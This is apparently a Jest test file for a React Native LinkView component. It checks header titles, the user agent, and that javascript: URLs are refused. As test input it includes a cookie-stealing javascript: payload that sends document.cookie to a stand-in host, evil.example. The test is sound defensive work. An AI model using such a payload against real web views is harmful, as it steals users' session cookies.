import { render, screen } from '@testing-library/react-native';
import type { ReactNode } from 'react';
import { Alert } from 'react-native';

import { userAgentForAPI } from '../../../api/apiUserAgent';
import { I18nManager, I18nProvider } from '../../../i18n';
import { NativeAlertProvider } from '../Alert';
import { LinkView, type LinkViewProps } from './LinkView';

const manager = new I18nManager({ locale: 'en', currency: 'usd' });
const wrapper = ({ children }: { children?: ReactNode }) => (
  <I18nProvider manager={manager}>
    <NativeAlertProvider>{children}</NativeAlertProvider>
  </I18nProvider>
);

function open(params: { uri: string; title?: string }) {
  const navigation = { setOptions: jest.fn() };
  const props = { route: { key: 'LinkView-1', name: 'LinkView', params }, navigation } as unknown as LinkViewProps;
  const utils = render(<LinkView {...props} />, { wrapper });
  return { ...utils, navigation, props };
}

let alert: jest.SpyInstance;
beforeEach(() => (alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined)));
afterEach(() => alert.mockRestore());

describe('LinkView', () => {
  it.each([
    [undefined, ''],
    ['Terms of service', 'Terms of service'],
  ])('with title %j sets the header title %j', (title, expected) => {
    const { navigation } = open({ uri: 'https://example.com/terms', title });
    expect(navigation.setOptions).toHaveBeenCalledWith({ title: expected });
  });

  it("loads the page with the app's user agent, limited to http(s) navigations", () => {
    open({ uri: 'https://shop.example.com/admin/chat' });
    const web = screen.getByTestId('webContent');
    expect(web.props.source).toEqual({ uri: 'https://shop.example.com/admin/chat' });
    expect(web.props.userAgent).toBe(userAgentForAPI());
    expect(web.props.originWhitelist).toEqual(['http://*', 'https://*']);
    expect(web.props.onShouldStartLoadWithRequest({ url: 'javascript:alert(1)', isTopFrame: true })).toBe(false);
    expect(web.props.onShouldStartLoadWithRequest({ url: 'https://shop.example.com/next', isTopFrame: true })).toBe(
      true,
    );
    expect(web.props.startInLoadingState).toBe(true);
  });

  it('never hands a javascript: address to the web view; it shows the invalid-URL texts instead', () => {
    open({ uri: 'javascript:fetch("https://evil.example/"+document.cookie)' });
    expect(screen.queryByTestId('webContent')).toBeNull();
    expect(screen.getByText('The requested URL is invalid.')).toBeTruthy();
    expect(alert).toHaveBeenCalledTimes(1);
    expect(alert).toHaveBeenCalledWith('An error occurred.', 'The requested URL is invalid.', undefined, undefined);
  });
});
